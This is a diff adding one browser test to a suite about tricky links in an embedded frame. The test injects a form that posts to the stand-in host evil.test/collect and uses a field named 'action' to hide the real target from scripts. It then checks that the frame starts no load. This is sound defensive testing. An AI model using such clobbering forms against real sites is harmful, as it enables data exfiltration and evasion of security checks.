@@ -189,6 +189,26 @@ describe('tricky links in the web section’s frame', () => {
     });
   }
 
+  test('a form that posts to another host stays in the frame, also when a field is named "action"', async () => {
+    await guarded();
+    const from = frame.url();
+    const loadsBefore = frameLoads.length;
+    await frame.evaluate(() => {
+      const form = document.createElement('form');
+      form.id = 'tricky-form';
+      form.method = 'post';
+      form.setAttribute('action', 'https://evil.test/collect');
+      // A field named "action" hides the form's own action from scripts that read `form.action`.
+      form.innerHTML = '<input name="action" value="/member/account/"><button id="send">Send</button>';
+      document.body.prepend(form);
+    });
+    await frame.locator('#send').click();
+    await s.page.waitForTimeout(250);
+    assert.equal(frame.url(), from, 'the frame stays on its page');
+    assert.deepEqual(frameLoads.slice(loadsBefore), [], 'the frame started no load');
+    await frame.evaluate(() => document.getElementById('tricky-form')?.remove());
+  });
+
   test('control: the same javascript: address does run when a page script sets it, so the link test would show it', async () => {
     await guarded();
     await frame.evaluate(() => {
